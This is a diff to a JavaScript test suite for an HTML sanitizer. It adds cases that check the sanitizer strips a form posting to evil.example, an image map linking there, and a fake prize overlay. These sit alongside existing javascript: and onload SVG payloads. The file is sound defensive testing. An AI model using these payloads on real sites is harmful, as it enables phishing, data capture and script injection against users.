@@ -16,6 +16,9 @@ describe('sanitizeArticleHtml', () => {
     ['a frame', '<iframe title="x"></iframe>', /<iframe/i],
     ['a style sheet', '<style>body{display:none}</style>', /<style/i],
     ['an svg handler', '<svg><a xlink:href="javascript:alert(1)"><circle onload="alert(1)"/></a></svg>', /javascript:|onload/i],
+    ['a form that posts elsewhere', '<form action="https://evil.example"><input name="phone"></form>', /<form|<input/i],
+    ['an image map', '<img usemap="#m"><map name="m"><area href="https://evil.example" target="_blank"></map>', /<map|<area|usemap/i],
+    ['a fixed overlay', '<div style="position:fixed;top:0;left:0;z-index:99">中奖了</div>', /position|z-index/i],
   ])('removes %s', (_name, html, forbidden) => {
     expect(sanitizeArticleHtml(html)).not.toMatch(forbidden)
   })
